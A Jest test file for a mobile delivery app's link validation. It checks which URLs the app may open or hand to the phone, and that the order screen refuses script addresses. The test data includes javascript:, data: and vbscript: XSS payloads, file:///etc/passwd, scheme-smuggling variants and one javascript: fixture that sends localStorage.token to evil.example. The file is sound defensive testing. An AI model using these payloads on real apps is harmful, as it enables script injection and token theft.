import { fireEvent, screen } from '@testing-library/react-native';
import { inLanguage, mayHandOut, mayOpen } from '@/core/links';
import { until } from '@/testing/fakes';
import { StationServer } from '@/testing/stationServer';
import { openLink } from '@/platform/linkOpener';
import { anOrder } from '@/testing/orders';
import OrderScreen from '@/ui/customer/order/OrderScreen';
import { openOutcome } from '@/ui/shared/useOpenLink';
import { dialUrl } from '@/ui/customer/home/home';
import { openScreens } from '@/testing/screenPhone';

jest.mock('expo-notifications', () => ({}));
// Answers true as if the link had opened, so nothing leaves the test and the calls can be checked.
jest.mock('@/platform/linkOpener', () => ({ openLink: jest.fn(async () => true) }));

/**
 * One server on plain http with a port and one on https, so both the port and the scheme can be
 * made to differ.
 */
const SERVERS = ['http://127.0.0.1:8080/st/byblos', 'https://varnek.app'];

describe('mayOpen', () => {
  // https is accepted for any host, but plain http only for a listed server: port 8080 passes and
  // 8081 does not, and http to varnek.app fails because it is listed as https. Schemes match in
  // either case, and a leading space or a line break inside the scheme does not get a script
  // address accepted.
  it.each<[string, boolean]>([
    ['https://byblos.example/track/7', true],
    ['HTTPS://maps.example/?q=1', true],
    ['http://127.0.0.1:8080/receipt/7?key=a', true],
    ['http://127.0.0.1:8081/receipt/7', false],
    ['http://evil.example/receipt', false],
    ['http://varnek.app/x', false],
    ['tel:+96103123456', true],
    ['tel:03123456', true],
    ['geo:34.12,35.65?q=34.12,35.65', true],
    ['javascript:alert(document.cookie)', false],
    ['JavaScript:alert(1)', false],
    [' javascript:alert(1)', false],
    ['java\nscript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['vbscript:msgbox', false],
    ['file:///etc/passwd', false],
    ['intent://x#Intent;end', false],
    ['tel:1;javascript:alert(1)', false],
    ['https:/\\evil', false],
    ['', false],
  ])('%j: %s', (url, ok) => expect(mayOpen(url, SERVERS)).toBe(ok));
});

describe('inLanguage', () => {
  // lang joins with "&" after an existing query and with "?" otherwise, and goes before a "#"
  // part. An address that already has a lang, another host and a tel: link stay as they are.
  it.each([
    ['http://127.0.0.1:8080/receipt/7?key=a', 'http://127.0.0.1:8080/receipt/7?key=a&lang=ar'],
    ['http://127.0.0.1:8080/track/7', 'http://127.0.0.1:8080/track/7?lang=ar'],
    ['http://127.0.0.1:8080/track/7#map', 'http://127.0.0.1:8080/track/7?lang=ar#map'],
    ['http://127.0.0.1:8080/track/7?lang=en', 'http://127.0.0.1:8080/track/7?lang=en'],
    ['https://maps.example/?q=1', 'https://maps.example/?q=1'],
    ['tel:03123456', 'tel:03123456'],
  ])('%s', (url, out) => expect(inLanguage(url, 'ar', SERVERS)).toBe(out));
});

describe("a station's addresses on the order screen", () => {
  let server: StationServer;
  beforeEach(async () => {
    server = await new StationServer().start();
    // The mock lives as long as the module, so calls from an earlier test would otherwise count in
    // this one.
    jest.mocked(openLink).mockClear();
  });
  afterEach(() => server.stop());

  const show = (patch: Parameters<typeof anOrder>[0]) => {
    // The answer has to be registered before the screens open, because opening the route loads the
    // order.
    server.on('GET /st/byblos/api/app/orders/7', { json: { order: anOrder(patch), shares: [] } });
    openScreens(server, { customer: 'cust' }, { 'order/[id]': OrderScreen }, '/order/7');
  };

  // Each status brings its own button: en_route offers the tracking page, delivered the receipt.
  it.each([
    ['Follow the truck', { status: 'en_route' as const, trackUrl: 'javascript:fetch("//evil.example/?t="+localStorage.token)' }],
    ['Open the receipt', { status: 'delivered' as const, totalText: '$10', receiptUrl: 'javascript:alert(1)' }],
  ])('%s with a script address opens nothing and says so', async (button, patch) => {
    show(patch);
    await until(() => !!screen.queryByRole('button', { name: button }), 'the button');
    fireEvent.press(screen.getByRole('button', { name: button }));
    expect(await screen.findByText('This address cannot be opened.')).toBeTruthy();
    expect(openLink).not.toHaveBeenCalled();
    // The button is still there after the refusal; the message does not take the screen's place.
    expect(screen.getByRole('button', { name: button })).toBeTruthy();
  });

  it("opens the station's own receipt in the app's language", async () => {
    // Built from the running server's address, so this plain http link belongs to a station the
    // app knows.
    const receiptUrl = `${server.url}/st/byblos/receipt/7?key=k1`;
    show({ status: 'delivered', totalText: '$10', receiptUrl });
    fireEvent.press(await screen.findByRole('button', { name: 'Open the receipt' }));
    // The address already has a key, so the language is added with "&".
    expect(openLink).toHaveBeenCalledWith(`${receiptUrl}&lang=en`);
    expect(screen.queryByText('This address cannot be opened.')).toBeNull();
  });
});

describe('a press on an address', () => {
  it.each([
    ['a station that gave no phone', dialUrl(undefined), 'none'],
    ['a station that gave an empty phone', dialUrl(''), 'none'],
    ['a station phone', dialUrl('03 123 456'), 'open'],
    ['a script', 'javascript:alert(1)', 'refused'],
  ])('%s: %p does %p', (_, url, outcome) => expect(openOutcome(url, SERVERS)).toBe(outcome));
});

describe('what a station page may hand to the phone', () => {
  it.each([
    ['mailto:office@byblos.example?subject=Order', true],
    ['sms:+96170111222', true],
    ['tel:+96170111222', true],
    ['whatsapp://send?phone=96170111222', true],
    ['https://wa.me/96170111222', true],
    ['https://maps.example/place', true],
    ['http://news.example/fuel-prices', true],
    ['javascript:alert(1)', false],
    ['JavaScript:alert(1)', false],
    ['file:///etc/passwd', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['mailto:a@b.example\u0000', false],
    ['', false],
  ])('%j: %s', (url, ok) => expect(mayHandOut(url, SERVERS)).toBe(ok));
});
